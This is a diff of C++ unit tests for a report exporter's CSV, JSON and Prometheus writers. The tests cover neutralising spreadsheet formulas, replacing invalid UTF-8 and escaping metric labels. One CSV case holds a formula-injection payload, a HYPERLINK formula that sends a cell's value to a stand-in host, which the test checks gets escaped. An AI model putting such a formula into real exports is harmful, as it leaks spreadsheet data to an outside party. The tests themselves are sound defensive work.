@@ -64,6 +64,119 @@ TEST_F(Export, WritersFollowTheirFormats)
     }
 }
 
+// Cells that a spreadsheet would compute are made text in CSV alone, and
+// bytes that are not UTF-8 become U+FFFD there as in JSON.
+TEST_F(Export, CsvFieldsNeverStartAFormula)
+{
+    using namespace std::string_literals;
+    struct Case {
+        const char *cell;
+        const char *csv;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"+1-1", "'+1-1"},  // numeric bytes alone, yet a formula
+        {"-1+2", "'-1+2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"=HYPERLINK(\"http://evil.test/?leak=\"&A2,\"Click\")", "\"'=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A2,\"\"Click\"\")\""},
+        {"-", "'-"},
+        {"+", "'+"},
+        {"-.5", "'-.5"},
+        {"-1.", "'-1."},
+        {"--1", "'--1"},
+        {"-1.2.3", "'-1.2.3"},
+        {"-3", "-3"},
+        {"+7", "+7"},
+        {"-0.25", "-0.25"},
+        {"12.50", "12.50"},
+        {"1-1", "1-1"},  // not at the start
+        {"a=b", "a=b"},
+        {"-\xC3\xBC\xFF", "'-\xC3\xBC\xEF\xBF\xBD"},
+        {"x\xE2\x82", "x\xEF\xBF\xBD"},
+        {"\xC0\xAF,", "\"\xEF\xBF\xBD\xEF\xBF\xBD,\""},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.cell);
+        std::string head, text;
+        // After a data row, so that the cell takes the fast tier where it can.
+        exported("n\tv\n1\t2\nz\t"s + c.cell + "\n", "r", format_csv, &head, &text);
+        EXPECT_EQ(text, "n,v\r\n1,2\r\nz,"s + c.csv + "\r\n");
+        exported("1\t"s + c.cell + "\t1\n", "r", format_csv, &head, &text);
+        EXPECT_EQ(text, "1,"s + c.csv + ",1\r\n");
+    }
+    std::string head, text;
+    exported("=1+1\t+1-1\n", "r", format_json, &head, &text);
+    EXPECT_EQ(text, "{\"report\":\"r\",\"parts\":[\n{\"header\":[[\"=1+1\",\"+1-1\"]],\"rows\":[]}\n]}\n")
+        << "JSON stays exact";
+}
+
+// The report's numbers as Prometheus samples: which cells are samples,
+// their labels, escaped, and a second series of the same labels told apart.
+TEST_F(Export, PrometheusSamplesOfTheNumbers)
+{
+    using namespace std::string_literals;
+    const std::string help = "# HELP statwell_report_value A number in a cell of the report's tables.\n"
+                             "# TYPE statwell_report_value gauge\n";
+    auto samples = [](unsigned int count) {
+        return "# HELP statwell_report_samples The samples of statwell_report_value written.\n"
+               "# TYPE statwell_report_samples gauge\nstatwell_report_samples " +
+               std::to_string(count) + "\n";
+    };
+    const std::string value = "statwell_report_value{operation=\"r\",";
+    struct Case {
+        const char *tag;
+        std::string body;
+        std::string expected;
+    } cases[] = {
+        {"numbers, units, per cent; the first cell a label; no header row: column numbers",
+         "  Cache  \n\nmem:\t12\t-0.5e3\t14.20 KB\t37.5%\t+7\n",
+         value + "table=\"Cache\",row=\"mem\",column=\"2\"} 12\n" + value +
+             "table=\"Cache\",row=\"mem\",column=\"3\"} -0.5e3\n" + value +
+             "table=\"Cache\",row=\"mem\",column=\"4\",unit=\"KB\"} 14.20\n" + value +
+             "table=\"Cache\",row=\"mem\",column=\"5\",unit=\"%\"} 37.5\n" + value +
+             "table=\"Cache\",row=\"mem\",column=\"6\"} +7\n" + samples(5)},
+        {"what is not a number, or has more after it",
+         "x:\t+1-1\t1.\t.5\t1e\t1e123\t12 KB/s x\t12  KB\t5%%\t0x10\t1 2\t" + std::string(65, '9') + "\n",
+         samples(0)},
+        {"header rows joined over their columns, a span covering two",
+         "Name\tTraffic\t\tTime\nhost\tin\tout\tms\na\t1\t2\t3\n",
+         value + "table=\"\",row=\"a\",column=\"Traffic in\"} 1\n" + value +
+             "table=\"\",row=\"a\",column=\"Traffic out\"} 2\n" + value +
+             "table=\"\",row=\"a\",column=\"Time ms\"} 3\n" + samples(3)},
+        {"escapes and U+FFFD in labels",
+         "t\\\"q\"\xFF\na\\\"\xC3\xBC\xE2\x82:\t1\n",
+         value + "table=\"t\\\\\\\"q\\\"\xEF\xBF\xBD\",row=\"a\\\\\\\"\xC3\xBC\xEF\xBF\xBD\",column=\"2\"} 1\n" +
+             samples(1)},
+        {"long texts cut at 128 bytes; labels that are the same once cut are one series",
+         std::string(200, 'T') + "\n" + std::string(130, 'r') + "a:\t1\n" + std::string(130, 'r') + "b\t2\n",
+         value + "table=\"" + std::string(128, 'T') + "\",row=\"" + std::string(128, 'r') + "\",column=\"2\"} 1\n" +
+             value + "table=\"" + std::string(128, 'T') + "\",row=\"" + std::string(128, 'r') +
+             "\",column=\"2\",index=\"2\"} 2\n" + samples(2)},
+        {"the same labels twice: the second gets its place",
+         "T\na:\t1\t2\na\t3\nT\na:\t4\n",
+         value + "table=\"T\",row=\"a\",column=\"2\"} 1\n" + value + "table=\"T\",row=\"a\",column=\"3\"} 2\n" +
+             value + "table=\"T\",row=\"a\",column=\"2\",index=\"3\"} 3\n" + value +
+             "table=\"T\",row=\"a\",column=\"2\",index=\"4\"} 4\n" + samples(4)},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.tag);
+        std::string head, text;
+        exported(c.body, "r", format_prometheus, &head, &text);
+        // After the report's samples, the scrape's own: the proxy read whole.
+        size_t scrape = text.find("# HELP statwell_up ");
+        ASSERT_NE(scrape, std::string::npos);
+        EXPECT_NE(text.find("\nstatwell_up 1\n", scrape), std::string::npos);
+        EXPECT_NE(text.find("\nstatwell_scrape_duration_seconds ", scrape), std::string::npos);
+        text.resize(scrape);
+        EXPECT_EQ(text, help + c.expected);
+        EXPECT_EQ(head, "Status: 200 OK\r\nContent-Type: text/plain; version=0.0.4; charset=utf-8\r\n" + page_headers)
+            << "metrics are no download";
+    }
+    std::string head, text;
+    exported("a\tb\n", "menu", format_prometheus, &head, &text);
+    text.resize(text.find("# HELP statwell_up "));
+    EXPECT_EQ(text, help + samples(0)) << "the menu, asked for as metrics, is no page";
+}
+
 TEST_F(Export, DownloadHeadersNameTheFileAndTheCharset)
 {
     std::string head, text;
@@ -109,7 +222,7 @@ TEST_F(Export, MenuAndPassedThroughRepliesStayAsTheyAre)
 
 namespace {
 
-using ExportLine = size_t (*)(const char *, size_t, const ExportWriter *, ReportTable *);
+using ExportLine = size_t (*const ExportWriter::*)(ExportRun *, const char *, size_t);
 
 // The export of text through the writer, each line taken by export_line
 // from a view of the bytes from its start (at most one line buffer's
@@ -117,13 +230,13 @@ using ExportLine = size_t (*)(const char *, size_t, const ExportWriter *, Report
 std::string export_walk(ExportLine export_line, const ExportWriter *writer, const std::string &text)
 {
     std::string out;
-    ReportTable table = {0, 0};
+    ExportRun run;
     page_output.used = 0;
-    writer->start("r");
+    writer->start(&run, "r");
     size_t at = 0;
     while (at < text.size()) {
         std::string view = text.substr(at, reply_line_size - 1);
-        size_t taken = export_line(view.c_str(), view.size(), writer, &table);
+        size_t taken = (writer->*export_line)(&run, view.c_str(), view.size());
         out.append(page_output.buffer, page_output.used);
         page_output.used = 0;
         out += "|" + std::to_string(taken) + "\n";
@@ -131,7 +244,7 @@ std::string export_walk(ExportLine export_line, const ExportWriter *writer, cons
             return out + "(line length " + std::to_string(taken) + " out of the view)";
         at += taken;
     }
-    writer->end();
+    writer->end(&run);
     out.append(page_output.buffer, page_output.used);
     page_output.used = 0;
     return out;
@@ -146,11 +259,11 @@ std::string export_walk(ExportLine export_line, const ExportWriter *writer, cons
 bool exports_agree(const std::string &row)
 {
     static const std::string befores[] = {"", "x:\t1\n", "a\t\tb\n"};
-    for (const ExportWriter *writer : {&csv_writer, &json_writer})
+    for (const ExportWriter *writer : {&csv_writer, &json_writer, &prometheus_writer})
         for (const std::string &before : befores) {
             std::string text = before + row + "c\td\n" + std::string(80, 'z') + "\n";
-            std::string fast = export_walk(report_export_line, writer, text);
-            std::string plain = export_walk(report_export_line_plain, writer, text);
+            std::string fast = export_walk(&ExportWriter::line, writer, text);
+            std::string plain = export_walk(&ExportWriter::line_plain, writer, text);
             if (fast == plain)
                 continue;
             ADD_FAILURE() << writer->extension << " row " << testing::PrintToString(row.substr(0, 100)) << " of "
